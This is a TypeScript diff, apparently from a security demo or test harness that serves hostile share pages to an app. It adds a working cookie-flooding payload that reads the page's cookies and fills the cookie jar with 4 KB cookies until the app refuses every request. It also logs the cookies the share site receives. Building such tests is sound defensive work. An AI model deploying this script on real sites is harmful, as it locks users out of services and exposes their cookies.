@@ -180,6 +180,26 @@ export const ATTACKS: Attack[] = [
   },
 ];
 
+/** Size of each cookie the flooding page sets: what a browser keeps of one at most, about 4 KB. */
+const COOKIE_BYTES = 4000;
+const FLOOD = 60;
+
+/**
+ * Reads the cookies it can see, then fills its cookie jar for a day: with the app's jar, every
+ * request to the app would carry them all and be refused as too large.
+ */
+export const cookieFlood: Attack = {
+  id: 'cookie-flood',
+  label: "reads the app's cookies and floods its own",
+  // each cookie in every form: as a page of the app's site keeps it, and as a frame of another site may
+  markup: () =>
+    `<script>addEventListener('load', function () { var seen = document.cookie; ` +
+    `['', '; SameSite=None; Secure', '; SameSite=None; Secure; Partitioned'].forEach(function (attributes, form) { ` +
+    `for (var i = 0; i < ${FLOOD}; i++) document.cookie = 'flood' + form + '-' + i + '=' + 'x'.repeat(${COOKIE_BYTES}) + '; max-age=86400; path=/' + attributes; }); ` +
+    `${note("'read: ' + seen + ' set'")}; });</script>`,
+  then: 'back',
+};
+
 /** A share page as the share site might send it, with the real download control and one attack. */
 function hostilePage(attack: Attack, download: string): string {
   return `<!doctype html>
@@ -194,9 +214,12 @@ ${attack.markup(download)}
 }
 
 /** The hostile pages on the share site, and a search result for each, sealed like the service's. */
+/** The cookies the share site got with each hostile page, through the proxy. */
+export const shareSiteCookies: string[] = [];
+
 export const hostileShares: DemoRoutes = (hono) => {
   hono.get('/api/disk', async (c, next) => {
-    const attack = ATTACKS.find((a) => a.id === c.req.query('name'));
+    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.query('name'));
     if (!attack) return next();
     const host = c.req.header('host') ?? '';
     const content = [
@@ -205,8 +228,9 @@ export const hostileShares: DemoRoutes = (hono) => {
     return c.body(sealedPage(content), 200, { 'content-type': 'application/json' });
   });
   hono.get('/tp/s/:id', async (c, next) => {
-    const attack = ATTACKS.find((a) => a.id === c.req.param('id'));
+    const attack = [...ATTACKS, cookieFlood].find((a) => a.id === c.req.param('id'));
     if (!attack) return next();
+    shareSiteCookies.push(c.req.header('cookie') ?? '');
     return c.html(hostilePage(attack, `${new URL(c.req.url).origin}/files/a/${share.id}`));
   });
 };
